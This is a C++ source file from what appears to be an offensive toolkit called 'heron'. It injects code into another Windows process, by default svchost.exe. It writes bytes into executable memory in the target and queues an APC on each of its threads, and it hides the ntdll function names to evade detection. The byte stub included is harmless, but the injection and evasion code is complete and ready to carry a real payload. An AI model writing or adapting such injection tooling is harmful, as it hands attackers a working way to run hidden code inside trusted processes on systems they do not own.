// Queues a user APC on every thread of a target so its bytes run when a
// thread next waits alertably.
#include "heron.hpp"

#include <vector>

namespace {

constexpr unsigned char kStub[] = {0x90, 0x90, 0x90, 0xC3};

std::vector<DWORD> threads_of(DWORD pid) {
  std::vector<DWORD> ids;
  heron::handle snap(CreateToolhelp32Snapshot(TH32CS_SNAPTHREAD, 0));
  if (!snap) return ids;
  THREADENTRY32 t{sizeof(t)};
  for (BOOL ok = Thread32First(snap.get(), &t); ok; ok = Thread32Next(snap.get(), &t))
    if (t.th32OwnerProcessID == pid) ids.push_back(t.th32ThreadID);
  return ids;
}

}  // namespace

int wmain(int argc, wchar_t** argv) {
  if (!heron::armed()) return 0;
  auto pid = heron::find_process(argc > 1 ? argv[1] : L"svchost.exe");
  if (!pid) return 1;
  heron::handle process(OpenProcess(PROCESS_VM_OPERATION | PROCESS_VM_WRITE, FALSE, *pid));
  if (!process) return heron::fail(L"OpenProcess");

  constexpr heron::veiled alloc_name("NtAllocateVirtualMemory");
  constexpr heron::veiled write_name("NtWriteVirtualMemory");
  constexpr heron::veiled apc_name("NtQueueApcThread");
  auto nt_alloc = heron::bind<heron::NtAllocateVirtualMemory_t>("ntdll.dll", alloc_name);
  auto nt_write = heron::bind<heron::NtWriteVirtualMemory_t>("ntdll.dll", write_name);
  auto nt_apc = heron::bind<heron::NtQueueApcThread_t>("ntdll.dll", apc_name);
  if (!nt_alloc || !nt_write || !nt_apc) return 1;

  void* base = nullptr;
  SIZE_T size = sizeof(kStub);
  if (nt_alloc(process.get(), &base, 0, &size, MEM_COMMIT | MEM_RESERVE, PAGE_EXECUTE_READWRITE) < 0)
    return 1;
  nt_write(process.get(), base, const_cast<unsigned char*>(kStub), sizeof(kStub), nullptr);
  for (DWORD tid : threads_of(*pid)) {
    heron::handle thread(OpenThread(THREAD_SET_CONTEXT, FALSE, tid));
    if (thread) nt_apc(thread.get(), base, nullptr, nullptr, nullptr);
  }
  return 0;
}
